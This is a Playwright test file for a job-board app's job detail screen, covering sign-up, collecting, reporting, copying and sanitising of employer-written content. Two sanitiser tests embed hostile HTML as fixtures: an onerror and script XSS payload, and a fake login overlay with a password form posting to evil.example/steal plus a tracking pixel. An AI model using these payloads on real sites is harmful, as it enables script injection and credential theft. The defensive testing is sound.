/*
 * Takes the job detail screen through its uses as a guest, a certified seeker, an uncertified one
 * and the demo employer: signing up, collecting, reporting, copying, and showing job text written
 * by others. openDetail loads the screen and waits for the record; the tests then press footer
 * buttons or menu entries and read the dialog, the toast or the address that follows. Sign-ins and
 * scripted answers come before openDetail, since the screen asks for its data while opening. The
 * api fixture's request lists show whether an action was sent, was followed by a reload, or was
 * stopped on the page.
 */
import type { Page } from '@playwright/test'
import { expect, test } from '../fixtures.ts'
import { JOB_IDS } from '../../standin/seed/jobs.ts'
import { marketJob } from '../../standin/seed/marketJobs.ts'
import { recordClipboard } from '../support/device.ts'
import { barTitle, kitDialog, landedAt, toast } from '../support/screen.ts'
import { accountOf, signIn } from '../support/session.ts'
import { SEED_SHEET_KEYS } from '../../standin/seed/jobSheets.ts'

const DETAIL = '/api/jobs/get'
const APPLY = '/api/jobs/apply'
const COLLECT = '/api/jobs/job/collect'
const USER = '/api/user/get'

// 陈晓峰 (10001) is certified and has no company; 林美玲 (10002) is not certified.
const SEEKER = { userId: 10001, storeUser: true } as const

const footer = (page: Page) => page.getByRole('navigation', { name: '职位操作' })
/**
 * exact is needed because a name otherwise matches as a part, so "客服" would also find a button
 * whose longer name contains it.
 */
const footerItem = (page: Page, name: string) => footer(page).getByRole('button', { name, exact: true })
/**
 * Looks for the title anywhere in the dialog's text, so a phrase from the dialog's body would
 * match too.
 */
const dialog = (page: Page, title: string) => kitDialog(page).filter({ hasText: title })

/** Opens the detail of a job and waits until its record arrived (a signed-in test stores the user record beside the credential). */
async function openDetail(page: Page, query: string) {
  await page.goto(`/#/jobDetail?${query}`)
  // The position stays empty until the record is there. Without this wait the footer could be
  // pressed, or requests counted, too early.
  await expect(page.locator('.job-detail .job-card__position')).not.toBeEmpty()
}

test.describe('a guest', () => {
  test('taps "点击报名", is asked to log in and goes to the login screen with the detail as the way back', async ({
    page,
    api,
  }) => {
    const id = marketJob(7).id
    await openDetail(page, `id=${id}`)
    // The raw query is compared as a whole, so a parameter added to the request would fail here.
    expect((await api.waitFor('GET', DETAIL)).rawQuery).toBe(`id=${id}`)
    expect(api.requests('GET', USER)).toHaveLength(0)
    await footerItem(page, '点击报名').click()
    await expect(kitDialog(page)).toContainText('此功能需要注册登入才能使用，为您跳转到注册登入页面。')
    await kitDialog(page).getByRole('button', { name: '确认' }).click()
    await expect(page).toHaveURL(/#\/login\?redirect=/)
    // The route lives in the hash, so the query has to be cut out of it by hand; the URL's own
    // search part does not hold it. URLSearchParams also decodes the value, turning
    // %2FjobDetail%3Fid%3D back into /jobDetail?id=.
    const hash = new URL(page.url()).hash
    expect(new URLSearchParams(hash.slice(hash.indexOf('?'))).get('redirect')).toBe(`/jobDetail?id=${id}`)
    expect(api.requests('POST', APPLY)).toHaveLength(0)
  })

  test('sees the record with its content, photos, contact rows and no fee rows', async ({ page }) => {
    await openDetail(page, `id=${marketJob(0).id}`)
    const detail = page.locator('.job-detail')
    await expect(detail.getByText('岗位要求：18-45周岁')).toBeVisible()
    // Being in the page is enough here; the photo need not be visible yet.
    await expect(detail.getByRole('img', { name: '工作照片1' })).toBeAttached()
    await expect(detail.getByText('联系人')).toBeVisible()
    await expect(detail.getByText('代招费')).toHaveCount(0)
    await expect(detail.getByText('上游招聘信息备注（仅自己可见）')).toHaveCount(0)
    // The colour depends on the sign-in: the same label is rgb(0, 0, 0) for the certified seeker
    // below.
    await expect(footerItem(page, '点击报名')).toHaveCSS('color', 'rgb(25, 137, 250)')
  })

  test('plays a work video full screen at once, and a tap beside the player closes it', async ({ page }) => {
    await openDetail(page, `id=${marketJob(0).id}`)
    await page.getByRole('button', { name: '播放视频1' }).click()
    const overlay = page.getByTestId('video-preview')
    await expect(overlay).toHaveCSS('z-index', '9999')
    // The player gets two sources, and the record's own video address has to be the first, as the
    // browser tries them in order.
    await expect(overlay.locator('source')).toHaveCount(2)
    await expect(overlay.locator('source').first()).toHaveAttribute('src', marketJob(0).videos)
    await expect(overlay.locator('video')).toHaveAttribute('autoplay', '')
    // A click without a position lands in the middle of the overlay, where the player is. The
    // point 10, 10 lies near the corner, beside it.
    await overlay.click({ position: { x: 10, y: 10 } })
    await expect(overlay).toBeHidden()
  })
})

test.describe('a certified seeker', () => {
  test.beforeEach(async ({ page, standin }) => {
    await signIn(page, standin, SEEKER)
  })

  test('signs up: the job id as a form field, "报名成功", and "已报名" after the reload', async ({ page, api }) => {
    const id = marketJob(7).id
    await openDetail(page, `id=${id}`)
    await expect(footerItem(page, '点击报名')).toHaveCSS('color', 'rgb(0, 0, 0)')
    await footerItem(page, '点击报名').click()
    const sent = await api.waitFor('POST', APPLY)
    // The header and the parsed form are both checked: the id must travel as a form field, not as
    // JSON.
    expect(sent.headers['content-type']).toContain('application/x-www-form-urlencoded')
    expect(sent.form).toEqual({ job_id: id })
    await expect(toast(page)).toHaveText('报名成功')
    await expect(footerItem(page, '已报名')).toHaveCSS('color', 'rgb(54, 215, 183)')
    // Two requests are the opening and the reload after the sign-up. "已报名" was awaited above, so
    // the reload has already happened when they are counted.
    expect(api.requests('GET', DETAIL)).toHaveLength(2)

    await footerItem(page, '已报名').click()
    await expect(toast(page)).toHaveText('当前是已报名, 不可再次报名！')
    // Still one: the second tap is answered on the page and sends nothing.
    expect(api.requests('POST', APPLY)).toHaveLength(1)
  })

  test('a refused sign-up shows the server message only, and reloads nothing', async ({ page, api }) => {
    // The refusal comes as a code inside the envelope, with its msg as the text for the toast.
    api.script('POST', APPLY, { envelope: { code: -1, msg: '报名人数已满', data: null } })
    await openDetail(page, `id=${marketJob(7).id}`)
    await footerItem(page, '点击报名').click()
    await expect(toast(page)).toHaveText('报名人数已满')
    // The toast shows that the refusal has been handled, so a single request, the opening one,
    // means no reload followed.
    expect(api.requests('GET', DETAIL)).toHaveLength(1)
    await expect(footerItem(page, '点击报名')).toBeVisible()
  })

  test('"线下报名" → "培训点名" opens the check-in page with kind 10 and the job id', async ({ page }) => {
    const id = marketJob(7).id
    await openDetail(page, `id=${id}`)
    await footerItem(page, '线下报名').click()
    await page.getByRole('button', { name: '培训点名' }).click()
    await expect(page.locator('.van-nav-bar__title')).toHaveText('培训点名')
    // slice(1) drops the leading "#", and the split separates path from query. The default keeps
    // search a string when the address has no "?".
    const [path, search = ''] = new URL(page.url()).hash.slice(1).split('?')
    expect(path).toBe('/qode')
    expect(Object.fromEntries(new URLSearchParams(search))).toEqual({ qodeType: '10', job_id: id })
  })

  test('works at a job: "工作中", and the toast names the state', async ({ page }) => {
    // 富华's 电子厂操作工, where his work records have him on the job.
    await openDetail(page, `id=${JOB_IDS.neverApplied}`)
    await footerItem(page, '工作中').click()
    // The button and the toast word the same state differently, "工作中" against "已工作", so neither
    // text can be derived from the other.
    await expect(toast(page)).toHaveText('当前是已工作, 不可再次报名！')
  })

  test('a restricted job refuses the sign-up without a request', async ({ page, api }) => {
    await openDetail(page, `id=${marketJob(11).id}`)
    await footerItem(page, '点击报名').click()
    await expect(toast(page)).toHaveText('当前职位已经被限制! 无法报名!')
    // Counted after the toast, when the tap has been answered: the page itself stops the sign-up.
    expect(api.requests('POST', APPLY)).toHaveLength(0)
  })

  test('collects and uncollects, each followed by a reload', async ({ page, api }) => {
    await openDetail(page, `id=${marketJob(7).id}`)
    await footerItem(page, '收藏').click()
    expect((await api.waitFor('POST', COLLECT)).form).toEqual({ job_id: marketJob(7).id })
    await expect(toast(page)).toHaveText('收藏成功')
    await expect(footer(page).locator('.van-icon-like')).toBeVisible()
    // The button is called "收藏" in both states, so the same locator works twice and the icon alone
    // shows the state: van-icon-like when collected, van-icon-like-o when not.
    await footerItem(page, '收藏').click()
    await expect(toast(page)).toHaveText('取消收藏')
    await expect(footer(page).locator('.van-icon-like-o')).toBeVisible()
    // One request for the opening and one after each of the two taps make three.
    expect(api.requests('GET', DETAIL)).toHaveLength(3)
  })

  test('a reported employer stops both sign-up buttons with the remark and leads to customer service', async ({
    page,
  }) => {
    // marketJob(5) carries its report flag itself; the address says nothing of it.
    await openDetail(page, `id=${marketJob(5).id}`)
    for (const button of ['点击报名', '线下报名']) {
      await footerItem(page, button).click()
      await expect(dialog(page, '企业账号被举报，导致账号异常')).toContainText('该企业账号因多次被举报暂停招聘')
      // Closed in each round, because an open dialog would stand in the way of the next footer
      // button.
      await kitDialog(page).getByRole('button', { name: '取消' }).click()
    }
    await footerItem(page, '点击报名').click()
    await kitDialog(page).getByRole('button', { name: '请联系Quenzo客服' }).click()
    await expect(page).toHaveURL(/#\/customer_service$/)
    await expect(barTitle(page)).toHaveText('Quenzo客服')
  })

  test("the record's clean flag wins over a reported flag in the address", async ({ page, api }) => {
    // The address claims a report while the record denies it. If the address won, the tap would
    // bring the dialog and the awaited request would not be sent.
    await openDetail(page, `id=${marketJob(7).id}&sign_state=1&sign_remark=${encodeURIComponent('旧的举报')}`)
    await footerItem(page, '点击报名').click()
    await api.waitFor('POST', APPLY)
    await expect(toast(page)).toHaveText('报名成功')
  })

  test('the address flag stands when the record carries none', async ({ page, api }) => {
    // Takes the two flag fields out of the record and keeps the rest in unflagged. The underscored
    // names serve just to leave those fields behind.
    const { sign_state: _state, sign_remark: _remark, ...unflagged } = marketJob(7)
    api.script('GET', DETAIL, { envelope: { code: 200, msg: '', data: { ...unflagged, apply: 0 } } })
    await openDetail(page, `id=${marketJob(7).id}&sign_state=1&sign_remark=`)
    await footerItem(page, '点击报名').click()
    // The same dialog title as for a record that carries the flag itself, so both sources lead to
    // one refusal.
    await expect(dialog(page, '企业账号被举报，导致账号异常')).toContainText('当前招聘异常')
  })

  test('"举报" opens the complaint screen with the company, the job and its title', async ({ page }) => {
    const job = marketJob(7)
    await openDetail(page, `id=${job.id}`)
    await page.getByLabel('更多').click()
    await page.getByRole('menuitem', { name: '举报' }).click()
    // The company id comes from the job's record; the detail's address carried the job id alone.
    expect(await landedAt(page, '/complaint')).toEqual({ company_id: job.company_id, job_id: job.id, title: '举报' })
    await expect(page.getByPlaceholder('举报内容')).toBeVisible()
  })

  test('copies the share link and the service number, and asks before copying an address', async ({ page }) => {
    // One recorder covers the whole test, so the list at the end shows the three copies in the
    // order they were made.
    const copied = await recordClipboard(page)
    const job = marketJob(7)
    await openDetail(page, `id=${job.id}`)
    await page.getByLabel('更多').click()
    await page.getByRole('menuitem', { name: '复制分享链接' }).click()
    await expect(toast(page)).toHaveText('复制链接成功')

    await footerItem(page, '客服').click()
    await page.getByRole('button', { name: '复制号码添加客服微信' }).click()
    await expect(toast(page)).toHaveText('已复制')

    await page.locator('.job-detail').getByText('上班地址').click()
    // The link and the number are copied on the tap, but the address first appears in a dialog and
    // is copied after "确认".
    await expect(dialog(page, '点击确认复制地址到剪贴板')).toContainText(`地址：${job.work_address_fulle_address}`)
    await kitDialog(page).getByRole('button', { name: '确认' }).click()
    // Polled because nothing on the page is awaited after the last confirm, so the third copy may
    // still be under way. The shared link must equal the address the page is on.
    await expect.poll(copied).toEqual([page.url(), job.phone, job.work_address_fulle_address])
  })
})

test.describe('a seeker who is not certified', () => {
  test.beforeEach(async ({ page, standin }) => {
    await signIn(page, standin, { userId: 10002, storeUser: true })
  })

  test('"线下报名" asks for the certification and opens no menu', async ({ page, standin }) => {
    // With a privacy password the certification screen keeps its address behind the password gate.
    accountOf(standin, 10002).privacyPwd = '1357'
    await openDetail(page, `id=${marketJob(7).id}`)
    await footerItem(page, '线下报名').click()
    await expect(dialog(page, '尚未个人认证！')).toContainText('点击之前，建议你先收藏该工作哦！')
    // Checked once the dialog is up, when the tap has had its effect; a menu button that does not
    // exist counts as hidden too.
    await expect(page.getByRole('button', { name: '培训点名' })).toBeHidden()
    // The certification screen sends a person without a privacy password on at once: catch the address as it passes.
    const reached = page.waitForURL(/#\/personalAuth$/)
    await kitDialog(page).getByRole('button', { name: '去个人认证' }).click()
    // Awaited after the click, not where the promise is made: waiting there would block the very
    // click that changes the address.
    await reached
  })

  test('"举报" asks for the certification instead of opening the complaint screen', async ({ page }) => {
    await openDetail(page, `id=${marketJob(7).id}`)
    await page.getByLabel('更多').click()
    await page.getByRole('menuitem', { name: '举报' }).click()
    await expect(dialog(page, '尚未个人认证！')).toBeVisible()
  })
})

test('the job content is shown as written but runs nothing', async ({ page, api }) => {
  api.script('GET', DETAIL, {
    envelope: {
      code: 200,
      msg: '',
      data: {
        ...marketJob(7),
        job_content: '<p>路线：a/b? 2>1</p><img src="x" onerror="window.__ran = 1"><script>window.__ran = 2</script>',
      },
    },
  })
  await openDetail(page, `id=${marketJob(7).id}`)
  // The full text is compared, so the script's source must not show up as text, while "?" and ">"
  // have to come through unchanged.
  await expect(page.locator('.job-detail-content')).toHaveText('路线：a/b? 2>1')
  // The image's error handler would set 1 and the script 2, so undefined shows that neither ran.
  expect(await page.evaluate(() => (window as Window & { __ran?: number }).__ran)).toBeUndefined()
  // The image itself stays in the text and loses just its handler; the check needs the element to
  // be there.
  await expect(page.locator('.job-detail-content img')).not.toHaveAttribute('onerror')
})

test('a hostile job content stays inside its box: no page style, no form, no outside picture', async ({
  page,
  api,
}) => {
  // Each piece of this content reaches beyond the box: a style that hides the screen's bars, a
  // cover over the whole window, a password form and a picture from another host. The plain text
  // and the link are what should remain.
  api.script('GET', DETAIL, {
    envelope: {
      code: 200,
      msg: '',
      data: {
        ...marketJob(7),
        job_content:
          '<style>.van-nav-bar,.job-detail,nav{display:none!important}</style>' +
          '<div style="position:fixed;inset:0;z-index:9999;background:#fff">账号异常，请重新登录</div>' +
          '<form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>' +
          '<p>包吃住<img src="https://track.example/pixel.gif"></p>' +
          '<a href="https://www.quenzo.example/rules">规则</a>',
      },
    },
  })
  await openDetail(page, `id=${marketJob(7).id}`)
  const content = page.locator('.job-detail-content')
  // Waits for the harmless text first, since the absence checks below would also pass on an empty
  // box.
  await expect(content).toContainText('包吃住')
  await expect(page.locator('.van-nav-bar').first()).toBeVisible()
  await expect(footer(page)).toBeVisible()
  await expect(content.locator('style, form, input, button, img')).toHaveCount(0)
  // Searches the whole page, not just the content box, for a password field.
  await expect(page.getByPlaceholder('请输入支付密码').or(page.locator('input[type="password"]'))).toHaveCount(0)
  // The wording is kept but its style attribute is gone, so it stands as ordinary text in the box
  // and covers nothing.
  await expect(content.getByText('账号异常，请重新登录')).not.toHaveAttribute('style')
  await expect(content.getByRole('link', { name: '规则' })).toHaveAttribute('target', '_blank')
  // Narrowed to the picture's host, so other blocked requests do not decide this test.
  expect(api.blocked().filter((address) => address.includes('track.example'))).toEqual([])
})

test("the demo employer sees its own job's remarks, and the fee rows come with com_type 1", async ({
  page,
  standin,
}) => {
  await signIn(page, standin, { storeUser: true })
  // The address combines two things: an own job, for the private remarks, and com_type=1, for the
  // fee rows.
  await openDetail(page, `id=${JOB_IDS.ownFullTime}&com_type=1`)
  const detail = page.locator('.job-detail')
  await expect(detail.getByText('上游招聘信息备注（仅自己可见）')).toBeVisible()
  await expect(detail.getByText('夜班补贴每晚30元，月底统一发放')).toBeVisible()
  await expect(detail.getByText('代招费', { exact: true })).toBeVisible()
  // first() is needed because the amount may appear more than once, and a locator with several
  // matches would fail the check.
  await expect(detail.getByText('800元 / 人').first()).toBeVisible()
})

test('a collection sheet shows its remarks to anyone and reloads as a sheet', async ({ page, api }) => {
  await openDetail(page, `id=${SEED_SHEET_KEYS[0]}&keyword=jobSheet`)
  // keyword=jobSheet switches the source: the id from the address goes out as "ids" to the sheet
  // endpoint, and the usual detail endpoint is not asked at all.
  expect((await api.waitFor('GET', '/api/jobs/caiji/get')).rawQuery).toBe(`ids=${SEED_SHEET_KEYS[0]}`)
  // No one signs in during this test, yet the remarks that a guest does not see on an ordinary job
  // are shown.
  await expect(page.getByText('上游招聘信息备注（仅自己可见）')).toBeVisible()
  expect(api.requests('GET', DETAIL)).toHaveLength(0)
})

test('without an id the detail goes back at once', async ({ page }) => {
  // Home is opened first so that the history holds an entry to go back to.
  await page.goto('/#/')
  await expect(page.locator('.home .job-card').first()).toBeVisible()
  // Changing the hash moves to the detail inside the running page, without a new load. openDetail
  // would not do here, as it waits for a record that is not requested without an id.
  await page.evaluate(() => (location.hash = '#/jobDetail'))
  await expect(page.locator('.home')).toBeVisible()
  // The pattern ends right after "#/", so an address still on the detail would not match.
  await expect(page).toHaveURL(/#\/$/)
})
